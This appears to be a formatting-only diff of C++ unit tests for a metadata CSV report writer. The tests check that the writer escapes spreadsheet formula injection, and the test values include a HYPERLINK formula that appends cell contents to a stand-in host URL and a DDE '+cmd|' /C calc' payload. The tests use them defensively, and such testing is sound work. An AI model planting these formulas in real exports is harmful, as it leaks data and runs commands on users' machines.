@@ -32,8 +32,13 @@ FileEntry tagged(std::string path, std::vector<MetadataEntry> entries) {
 }
 
 MetadataEntry entry(std::string value) {
-    return {.Group = "XMP-dc", .Tag = "Description", .Label = "Description", .Value = std::move(value),
-            .Category = "comments", .Sensitive = true, .Removable = true};
+    return {.Group = "XMP-dc",
+            .Tag = "Description",
+            .Label = "Description",
+            .Value = std::move(value),
+            .Category = "comments",
+            .Sensitive = true,
+            .Removable = true};
 }
 
 // Everything the writer hands to the sink, and how it was cut into writes.
@@ -88,8 +93,8 @@ nlohmann::json hexRow(const std::vector<std::string>& fields) {
 // The rows the report promises for these records, built from the records.
 nlohmann::json expectedRows(const std::vector<FileEntryPtr>& files) {
     auto rows = nlohmann::json::array();
-    rows.push_back(hexRow({"File", "Status", "Group", "Tag", "Category", "Sensitive", "Value", "Inspection error",
-                           "Cleaning error"}));
+    rows.push_back(hexRow(
+        {"File", "Status", "Group", "Tag", "Category", "Sensitive", "Value", "Inspection error", "Cleaning error"}));
     for (const auto& f : files) {
         if (f->MetadataCount() == 0) {
             rows.push_back(hexRow({f->Path, f->Status, "", "", "", "", "", f->Error, f->CleanError}));
@@ -109,8 +114,8 @@ TEST(CsvReport, EmptyQueueIsTheHeaderLineAlone) {
 }
 
 TEST(CsvReport, OneRowPerTagOrOnePerFileWithoutTags) {
-    FileEntry failed{.ID = "f1", .Path = "/in/bad.jpg", .Status = model::status::Error,
-                     .Error = "exiftool exited with code 1"};
+    FileEntry failed{
+        .ID = "f1", .Path = "/in/bad.jpg", .Status = model::status::Error, .Error = "exiftool exited with code 1"};
     FileEntry unsupported{.ID = "f2", .Path = "/in/notes.txt", .Size = 35, .Status = model::status::Unsupported};
     // An empty list counts as no tags, like an absent one.
     FileEntry clean{.ID = "f3", .Path = "/in/clean.docx", .Status = model::status::Clean};
@@ -176,8 +181,7 @@ TEST(CsvReport, QuotesOnlyTheFieldsThatNeedIt) {
     }
 
     // The same rules hold in every column, not only for values.
-    FileEntry odd{.ID = "f1", .Path = " /lead, \"q\"", .Status = "error", .Error = "line\nbreak",
-                  .CleanError = "\\."};
+    FileEntry odd{.ID = "f1", .Path = " /lead, \"q\"", .Status = "error", .Error = "line\nbreak", .CleanError = "\\."};
     const auto r = writeCsv({share(odd)});
     EXPECT_EQ(r.text, kHeader + "\" /lead, \"\"q\"\"\",error,,,,,,\"line\nbreak\",\"\\.\"\n");
 }
@@ -186,7 +190,8 @@ TEST(CsvReport, FieldsASpreadsheetWouldRunAsFormulasAreWrittenAsText) {
     struct Case {
         std::string value, field;
     } cases[] = {
-        {"=HYPERLINK(\"http://x.example/?\"&A1,\"open\")", "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"open\"\")\""},
+        {"=HYPERLINK(\"http://x.example/?\"&A1,\"open\")",
+         "\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"open\"\")\""},
         {"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"},
         {"@SUM(A1:A9)", "'@SUM(A1:A9)"},
         {"=1+1", "'=1+1"},
@@ -256,9 +261,9 @@ TEST(CsvReport, ReturnsTheFirstSinkErrorAndStopsWriting) {
         std::vector<FileEntryPtr> files;
         int failAt;  // the sink call that fails, from 1
     } cases[] = {
-        {{}, 1},        // the only write is the final flush
-        {{big}, 1},     // the first full block
-        {{big}, 3},     // part-way through
+        {{}, 1},     // the only write is the final flush
+        {{big}, 1},  // the first full block
+        {{big}, 3},  // part-way through
     };
     for (const auto& c : cases) {
         int calls = 0;
@@ -280,9 +285,8 @@ TEST(CsvReport, DiskFullPartWayIsReported) {
     Status st;
     {
         FileSizeLimit limit(10000);
-        st = WriteFileAtomically(path, 0666, [&](const ByteSink& sink) {
-            return WriteMetadataCSV({share(tagged("/p", entries))}, sink);
-        });
+        st = WriteFileAtomically(
+            path, 0666, [&](const ByteSink& sink) { return WriteMetadataCSV({share(tagged("/p", entries))}, sink); });
     }
     ASSERT_FALSE(st);
     EXPECT_EQ(st.message(), "write " + path + ": File too large");
@@ -316,13 +320,29 @@ TEST(CsvReport, PythonReadsBackRealInspections) {
     files.push_back(share(failedClean));
 
     // Values that readers get wrong when the quoting is off.
-    files.push_back(share(tagged(
-        " /lead/space.png",
-        {entry("a,b"), entry("say \"hi\""), entry("two\nlines"), entry("cr\ronly\r"), entry("crlf\r\n"),
-         entry(" lead"), entry("\tlead"), entry("\xc2\xa0lead"), entry("trail "), entry("\\."), entry("<>&"),
-         entry("bad \xff\xfe"), entry(""), entry("\""), entry("=HYPERLINK(\"http://x.example\",\"open\")"),
-         entry("+cmd|' /C calc'!A0"), entry("@SUM(A1:A9)"), entry("-1"), entry("-1.5"), entry("-1e5"),
-         entry("\t=x"), entry("\r=x"), entry("=a,b\r\n")})));
+    files.push_back(share(tagged(" /lead/space.png", {entry("a,b"),
+                                                      entry("say \"hi\""),
+                                                      entry("two\nlines"),
+                                                      entry("cr\ronly\r"),
+                                                      entry("crlf\r\n"),
+                                                      entry(" lead"),
+                                                      entry("\tlead"),
+                                                      entry("\xc2\xa0lead"),
+                                                      entry("trail "),
+                                                      entry("\\."),
+                                                      entry("<>&"),
+                                                      entry("bad \xff\xfe"),
+                                                      entry(""),
+                                                      entry("\""),
+                                                      entry("=HYPERLINK(\"http://x.example\",\"open\")"),
+                                                      entry("+cmd|' /C calc'!A0"),
+                                                      entry("@SUM(A1:A9)"),
+                                                      entry("-1"),
+                                                      entry("-1.5"),
+                                                      entry("-1e5"),
+                                                      entry("\t=x"),
+                                                      entry("\r=x"),
+                                                      entry("=a,b\r\n")})));
     FileEntry formulaName{.ID = "f9", .Path = "=1+1.jpg", .Status = model::status::Error, .Error = "-x"};
     files.push_back(share(formulaName));
 
@@ -350,7 +370,8 @@ TEST(CsvReport, PythonReadsBackRealInspections) {
     }
     EXPECT_EQ(photoRows, static_cast<size_t>(photo.MetadataCount()));
     EXPECT_EQ(failedRows, static_cast<size_t>(photo.MetadataCount()));
-    const auto corruptRow = hexRow({dir / "corrupt.jpg", "error", "", "", "", "", "", "exiftool exited with code 1: File format error", ""});
+    const auto corruptRow = hexRow(
+        {dir / "corrupt.jpg", "error", "", "", "", "", "", "exiftool exited with code 1: File format error", ""});
     EXPECT_NE(std::find(read.begin(), read.end(), corruptRow), read.end());
 }
 
